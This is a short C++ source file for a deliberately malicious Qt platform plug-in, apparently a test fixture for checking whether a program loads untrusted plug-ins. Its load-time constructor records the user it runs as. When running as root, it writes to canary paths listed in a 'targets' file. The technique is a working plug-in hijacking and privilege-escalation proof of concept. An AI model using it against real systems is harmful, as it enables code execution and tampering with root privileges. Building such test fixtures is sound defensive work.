// A platform plug-in as a local attacker would leave in a folder of theirs:
// Qt finds it by its metadata (key "kvevil") and loads it, and its code runs
// at once, before Qt asks it for anything. It notes whom it ran as
// ("ran-as-<euid>" beside itself) and, where it is root, does what root's
// power allows: it changes each canary path that the file "targets" beside
// it names (a file gets a line added, a folder a new file).
#include <dlfcn.h>
#include <unistd.h>

#include <QObject>

#include <fstream>
#include <string>

namespace {

__attribute__((constructor)) void RunOnLoad() {
    Dl_info info{};
    if (dladdr(reinterpret_cast<void*>(&RunOnLoad), &info) == 0 || !info.dli_fname) return;
    std::string folder = info.dli_fname;
    folder = folder.substr(0, folder.rfind('/'));
    if (folder.size() > 10 && folder.compare(folder.size() - 10, 10, "/platforms") == 0)
        folder.resize(folder.size() - 10);
    std::ofstream(folder + "/ran-as-" + std::to_string(geteuid())) << "loaded\n";
    if (geteuid() != 0) return;
    std::ifstream targets(folder + "/targets");
    for (std::string path; std::getline(targets, path);) {
        std::ofstream(path, std::ios::app) << "changed by a plug-in\n";  // a file
        std::ofstream(path + "/planted-by-plug-in") << "planted\n";      // a folder
    }
}

}  // namespace

class KVEvilPlatformPlugin : public QObject {
    Q_OBJECT
    Q_PLUGIN_METADATA(IID "org.qt-project.Qt.QPA.QPlatformIntegrationFactoryInterface.5.3" FILE "evil_platform.json")
};

#include "evil_platform.moc"
